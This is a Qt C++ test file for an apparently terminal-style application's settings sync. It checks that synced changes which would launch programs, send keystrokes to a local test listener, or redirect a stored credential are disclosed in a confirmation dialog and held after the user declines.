    shared.insert("keymap", "Ctrl+Shift+F2\tSend String\tdate\\r");
    QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{shared}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    Driver refused({Driver::press(QMessageBox::No)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
    const QString question = refused.seen("QMessageBox").at(0);
    QVERIFY2(!question.contains("A Yes replaces or removes"), qPrintable(question));
    QCOMPARE(window.config.session("s-1").value("keymap").toString(), QString("Ctrl+Shift+F2\tDisable"));

    // The user removes the session here; the other computer changes it later.
    QVERIFY(window.config.removeSession("s-1"));
    syncByTimer(window);
    QVERIFY(!hasSession(window.config.root, "s-1"));
    shared.insert("keymap", "Ctrl+Shift+F2\tSend String\tuptime\\r");
    QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{shared}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    Driver again({Driver::press(QMessageBox::No)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(again.seen("QMessageBox").size(), 1, 15000);
    const QString undone = again.seen("QMessageBox").at(0);
    QVERIFY2(undone.contains(QString::fromUtf8("\n\nA Yes replaces or removes these settings of this computer:\n"
                                               "• Session \"router\": its removal here — undone: it comes back")),
             qPrintable(undone));
    QVERIFY(!hasSession(window.config.root, "s-1"));
}

// After No the same question waits: an edit elsewhere of what it did not ask about
// and a new start do not bring it back; a change of what it asked about does.
void SyncCommandTest::aRefusedQuestionWaitsUntilWhatItAskedAboutChanges()
{
    Config other(temp->filePath("b"));
    QJsonObject run = command("c-run", "Launch Application", "/usr/bin/xcalc");
    {
        MainWindow window(temp->filePath("a"), false);
        shareSession(other, window, session("s-1", "router"));
        QVERIFY(!QTest::currentTestFailed());
        QVERIFY(rewriteProfileSections(other, QJsonObject{{"commands", QJsonArray{run}}}));
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        Driver refused({Driver::press(QMessageBox::No)});
        syncByTimer(window);
        QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
        QVERIFY(refused.seen("QMessageBox").at(0).contains("/usr/bin/xcalc"));

        run.insert("description", "a calculator");
        run.insert("color", "#204060");
        QVERIFY(rewriteProfileSections(other, QJsonObject{{"commands", QJsonArray{run}}}));
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        Driver unasked;
        syncByTimer(window);
        QTest::qWait(50);
        QVERIFY2(unasked.seen().isEmpty(), qPrintable(unasked.seen().join(u'\n')));
        QVERIFY(commandIn(window.config.root, "c-run").isEmpty());
    }
    {
        MainWindow window(temp->filePath("a"), false);
        QCOMPARE(window.config.globals().value("syncFolder").toString(), folder());
        Driver unasked;
        syncByTimer(window);
        QTest::qWait(50);
        QVERIFY2(unasked.seen().isEmpty(), qPrintable(unasked.seen().join(u'\n')));
        QVERIFY(commandIn(window.config.root, "c-run").isEmpty());

        run.insert("value", "/usr/bin/xclock");
        QVERIFY(rewriteProfileSections(other, QJsonObject{{"commands", QJsonArray{run}}}));
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        Driver asked({Driver::press(QMessageBox::No)});
        syncByTimer(window);
        QTRY_COMPARE_WITH_TIMEOUT(asked.seen("QMessageBox").size(), 1, 15000);
        QVERIFY(asked.seen("QMessageBox").at(0).contains("/usr/bin/xclock"));
    }
}

// The sync timers run against a folder that is gone: whatever takes the status bar
// meanwhile, the next failing run says so again, until a run works.
void SyncCommandTest::aFailingBackgroundSyncStaysShownUntilOneWorks()
{
    ToolsController::syncPollMs = 20;
    ToolsController::firstSyncMs = 20;
    ToolsController::syncEveryMs = 100;  // stands for the half minute between merges
    auto restore = qScopeGuard([] {
        ToolsController::syncPollMs = 3000;
        ToolsController::firstSyncMs = 2000;
        ToolsController::syncEveryMs = 30000;
    });
    const QString missing = temp->filePath("gone");
    QVERIFY(writeProfileFile(temp->filePath("a"), QJsonObject{{"global", QJsonObject{{"syncFolder", missing}}}}));
    MainWindow window(temp->filePath("a"), false);
    const QString error = "Sync: The sync folder " + QDir::toNativeSeparators(missing) + " does not exist.";
    QTRY_COMPARE_WITH_TIMEOUT(window.statusBar()->currentMessage(), error, 15000);
    // Three rounds of "half a minute": each time the message goes (its time is up, or
    // another message took its place), the failing syncs bring it back.
    for (int round = 0; round < 3; ++round) {
        window.statusBar()->showMessage("Connected to router");
        QTRY_COMPARE_WITH_TIMEOUT(window.statusBar()->currentMessage(), error, 15000);
    }
    QVERIFY(QDir().mkpath(missing));
    QTRY_COMPARE_WITH_TIMEOUT(window.statusBar()->currentMessage(), QString(), 15000);
    QVERIFY(QFile::exists(missing + "/corvaso-sync.json"));
}

// A first join of a thousand sessions runs on a copy away from the window; a session
// saved meanwhile is neither lost under the merged copy nor kept from the folder.
void SyncCommandTest::aLargeJoinRunsAwayFromTheWindowAndKeepsWhatChangedMeanwhile()
{
    QJsonArray many;
    for (int n = 0; n < 1000; ++n)
        many.append(session(QStringLiteral("s-%1").arg(n), QStringLiteral("h%1").arg(n)));
    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", many}}));
    Config other(temp->filePath("b"));
    QVERIFY(other.load());
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", folder());
    Driver unexpected;
    syncByTimer(window);
    QVERIFY(!hasSession(window.config.root, "s-0"));
    QVERIFY(window.config.putSession(session("mine", "meanwhile")));
    QTRY_VERIFY_WITH_TIMEOUT(hasSession(window.config.root, "s-999"), 120000);
    QVERIFY(hasSession(window.config.root, "mine"));
    // Said on the next turn, and for 8 s: looked for before the next sync is waited for.
    QTRY_VERIFY_WITH_TIMEOUT(window.statusBar()->currentMessage().startsWith("Sync: 1000 change(s)"), 5000);
    QTRY_VERIFY_WITH_TIMEOUT(fileContent(folder() + "/corvaso-sync.json").contains("meanwhile"), 120000);
    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(temp->filePath("a")), "mine")
                                 && hasSession(savedSettings(temp->filePath("a")), "s-999"),
                             30000);
    QVERIFY2(unexpected.seen().isEmpty(), qPrintable(unexpected.seen().join(u'\n')));
}


void SyncCommandTest::whatTheUsersRouterOpensIsAskedAndNoSendsNothing_data()
{
    QTest::addColumn<bool>("swap");       // the names swapped; otherwise "Router" gets the other's logon
    QTest::addColumn<QStringList>("asked");  // lines of the question, PORT for the listener's port
    const QString logon = "logon pair sent to telnet://127.0.0.1:PORT at once → •••";
    QTest::newRow("the logon of the user's other session of the host given to Router")
        << false << QStringList{"Session \"Router\": logon pair sent to telnet://127.0.0.1:PORT — at once → •••"};
    QTest::newRow("Router and Router reboot swapped")
        << true
        << QStringList{"Typing \"Router\" at --open-session or --connect or the connection field, or clicking it in "
                       "the session tree: now opens — saved session \"Router\" (telnet://127.0.0.1:PORT; "
                           + logon + ")",
                       "Command \"Go\": connect session — Router → saved session \"Router\" (telnet://127.0.0.1:PORT; "
                           + logon + ")"};
}

// The other computer changes what the user's "Router" does at the listener: the
// question says so by every handle, and after No the real program's --connect
// Router and --open-session Router send the listener no reboot.
void SyncCommandTest::whatTheUsersRouterOpensIsAskedAndNoSendsNothing()
{
    QFETCH(bool, swap);
    QFETCH(QStringList, asked);
    GreetingListener listener;
    QVERIFY(listener.start());
    const QString port = QString::number(listener.server.serverPort());
    const QJsonObject router = routerAt(listener);
    const QJsonObject reboot = rebootAt(listener);
    const QJsonObject mine{{"sessions", QJsonArray{router, reboot}},
                           {"commands", QJsonArray{QJsonObject{{"id", "c-go"}, {"label", "Go"},
                                                               {"type", "Connect Session"}, {"value", "Router"}}}},
                           {"global", QJsonObject{{"syncFolder", folder()}}}};
    QVERIFY(writeProfileFile(temp->filePath("a"), mine));
    QVERIFY(writeProfileFile(temp->filePath("b"), mine));
    Config other(temp->filePath("b"));
    QVERIFY(other.load());
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    {
        MainWindow window(temp->filePath("a"), false);
        Driver unexpected;
        syncByTimer(window);
        QCOMPARE(unexpected.seen(), QStringList());

        QJsonObject theirs = router;
        QJsonObject theirReboot = reboot;
        if (swap) {
            theirs.insert("name", "Router reboot");
            theirReboot.insert("name", "Router");
        } else {
            theirs.insert("expectSend", "\treboot\\r");
        }
        QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{theirs, theirReboot}}}));
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        Driver refused({Driver::press(QMessageBox::No)});
        syncByTimer(window);
        QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
        const QString question = refused.seen("QMessageBox").at(0);
        for (const QString &line : std::as_const(asked))
            QVERIFY2(question.contains(QString::fromUtf8("\n• ") + QString(line).replace("PORT", port)),
                     qPrintable(line + "\n\nnot in:\n" + question));
    }
    const auto opens = [&](const char *handle, const std::function<bool()> &done) {
        QProcess run;
        run.setProcessEnvironment(programEnvironment(*temp));
        const int connections = listener.connections;
        run.start(program, {"--config", temp->filePath("a"), handle, "Router", "--quit-after", "8000"});
        QTRY_VERIFY_WITH_TIMEOUT(listener.connections > connections && done(), 60000);
        QTRY_VERIFY_WITH_TIMEOUT(run.state() == QProcess::NotRunning, 60000);
    };
    // The user's own "Router" connects and answers the greeting with no logon.
    for (const char *handle : {"--connect", "--open-session"}) {
        opens(handle, [] { return true; });
        QVERIFY2(!listener.heard.contains("reboot"), listener.heard.constData());
    }
    // The timers keep the No; the user's own Sync Now asks again and, allowed, the same
    // handle reboots: the listener could tell.
    {
        MainWindow window(temp->filePath("a"), false);
        Driver unasked;
        syncByTimer(window);
        QCOMPARE(unasked.seen(), QStringList());
        Driver allowed({Driver::press(QMessageBox::Yes)});
        window.syncNow(false);
        QTRY_COMPARE_WITH_TIMEOUT(allowed.seen("QMessageBox").size(), 1, 15000);
        QVERIFY(answeredAll(allowed));
    }
    opens("--connect", [&] { return listener.heard.contains("reboot"); });
}

// The other computer gives the name of the credential this computer's snapshot logs on
// with to another one: the question names the credential as what arrives, and the
// snapshot, which never left this computer, as this computer's own.
void SyncCommandTest::theQuestionSaysWhichItemsArriveAndWhichAreThisComputersOwn()
{
    Config here(temp->filePath("a"));
    Config other(temp->filePath("b"));
    QVERIFY(here.load() && other.load());
    for (Config *config : {&here, &other}) {
        config->putCredential(QJsonObject{{"id", "c-guest"}, {"name", "guest"}, {"username", "guest"}});
        config->putCredential(QJsonObject{{"id", "c-bank"}, {"name", "bank"}, {"username", "alice"}});
    }
    const QJsonObject visitor{{"name", "Visitor"}, {"protocol", "RLogin"}, {"host", "guest.example"},
                              {"port", 513}, {"rloginCredential", "guest"}};
    const QJsonObject tab{{"profile", visitor}, {"savedId", ""}, {"connected", false}};
    here.putSnapshot("morning", QJsonObject{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}});
    QVERIFY(Sync::run(other, folder(), 1000).error.isEmpty());
    QVERIFY(Sync::run(here, folder(), 2000).error.isEmpty());
    QVERIFY(Sync::run(other, folder(), 3000).error.isEmpty());

    other.putCredential(QJsonObject{{"id", "c-guest"}, {"name", "old guest"}, {"username", "guest"}});
    other.putCredential(QJsonObject{{"id", "c-bank"}, {"name", "guest"}, {"username", "alice"}});
    QVERIFY(Sync::run(other, folder(), 4000).error.isEmpty());
    const SyncResult result = Sync::run(here, folder(), 5000);
    QCOMPARE(result.error, QString());
    QVERIFY(!result.held.isEmpty());
    const QString question = syncQuestion(result.held, false);
    const QString brought = question.section("\n\n", 0, 0);
    QVERIFY2(brought.contains("\n• Credential \""), qPrintable(question));
    QVERIFY2(!brought.contains("snapshot \"morning\""), qPrintable(question));
    QVERIFY2(question.contains("\n\nWith them, these settings this computer already has would do so too:\n• Tab "
                               "\"Visitor\" of snapshot \"morning\": the secret stored as \"bank\", now named "
                               "\"guest\", of user \"alice\" sent to — rlogin://guest.example:513"),
             qPrintable(question));
}

QTEST_MAIN(SyncCommandTest)
#include "tst_sync_command.moc"
